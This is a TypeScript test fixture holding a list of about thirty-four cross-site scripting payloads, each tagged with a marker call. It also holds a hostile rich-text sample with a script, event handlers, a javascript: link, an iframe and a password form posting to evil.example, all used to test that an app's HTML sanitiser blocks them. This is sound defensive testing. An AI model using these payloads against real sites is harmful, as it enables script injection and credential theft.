import Database from 'better-sqlite3'
import path from 'node:path'

/**
 * Rich text that tries to run code. Every payload calls `__pwn(<its number>)` when it runs; the
 * test defines `__pwn` to record the number, so a payload that ran is a number in the record.
 */
export const HOSTILE_HTML: string[] = [
  '<script>__pwn(0)</script>',
  '<SCRIPT SRC="data:text/javascript,__pwn(1)"></SCRIPT>',
  '<img src=x onerror="__pwn(2)">',
  '<img src="x" OnErRoR=__pwn(3)>',
  '<svg onload="__pwn(4)"></svg>',
  '<svg><script>__pwn(5)</script></svg>',
  '<svg><animate onbegin="__pwn(6)" attributeName="x" dur="1s"/></svg>',
  '<svg><a xlink:href="javascript:__pwn(7)"><text x="20" y="20">点我</text></a></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="__pwn(8)">',
  '<math href="javascript:__pwn(9)">点我</math>',
  '<a href="javascript:__pwn(10)">点此领取红包</a>',
  '<a href="JaVaScRiPt:__pwn(11)">大写的链接</a>',
  '<a href="&#106;avascript:__pwn(12)">实体编码的链接</a>',
  '<a href="java\tscript:__pwn(13)">带制表符的链接</a>',
  '<a href="data:text/html,<script>__pwn(14)</script>">数据链接</a>',
  '<iframe src="javascript:__pwn(15)"></iframe>',
  '<iframe srcdoc="<script>parent.__pwn(16)</script>"></iframe>',
  '<object data="data:text/html,<script>parent.__pwn(17)</script>"></object>',
  '<embed src="javascript:__pwn(18)">',
  '<form action="javascript:__pwn(19)"><button>提交</button></form>',
  '<details open ontoggle="__pwn(20)">展开</details>',
  '<input autofocus onfocus="__pwn(21)">',
  '<video><source onerror="__pwn(22)"></video>',
  '<body onload="__pwn(23)">',
  '<div style="background:url(javascript:__pwn(24))">背景</div>',
  '<meta http-equiv="refresh" content="0;url=javascript:__pwn(25)">',
  '<base href="javascript:__pwn(26)//"><a href="x">相对链接</a>',
  '<img src="x" onerror="__pwn(27)"',
  '<p title="</p><img src=x onerror=__pwn(28)>">属性里的标签</p>',
  '<!--<img src="--><img src=x onerror=__pwn(29)//">',
  '<noscript><p title="</noscript><img src=x onerror=__pwn(30)>"></noscript>',
  '<template><img src=x onerror="__pwn(31)"></template>',
  '<a href="#" onclick="__pwn(32)">点击事件</a>',
  '<img src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22__pwn(33)%22/>">',
]

/**
 * One piece of rich text carrying what an operator could paste by mistake or on purpose: a script,
 * handlers, a script link, a frame, a form and a full-screen overlay. The family tests store it in a
 * row of their own server's database (never in the demo seed) and open it where the app shows it.
 */
export const HOSTILE_RICH_TEXT =
  '<p>正文第一段。</p><script>window.__hostile = "script"</script><img src="x" onerror="window.__hostile = \'onerror\'">' +
  '<p onclick="window.__hostile = \'onclick\'">点我也不会发生什么</p><a href="javascript:window.__hostile=\'link\'">危险链接</a>' +
  '<iframe src="https://evil.example/"></iframe><form action="https://evil.example/"><input name="pwd"></form>' +
  '<p style="position:fixed;inset:0">遇到可疑链接请联系官方客服。</p>'

/** Runs one statement on a test server's own database file. */
export function onServerDatabase(dataDir: string, sql: string, ...params: unknown[]): number {
  const db = new Database(path.join(dataDir, 'lumeno.sqlite'))
  try {
    return Number(db.prepare(sql).run(...params).lastInsertRowid)
  } finally {
    db.close()
  }
}
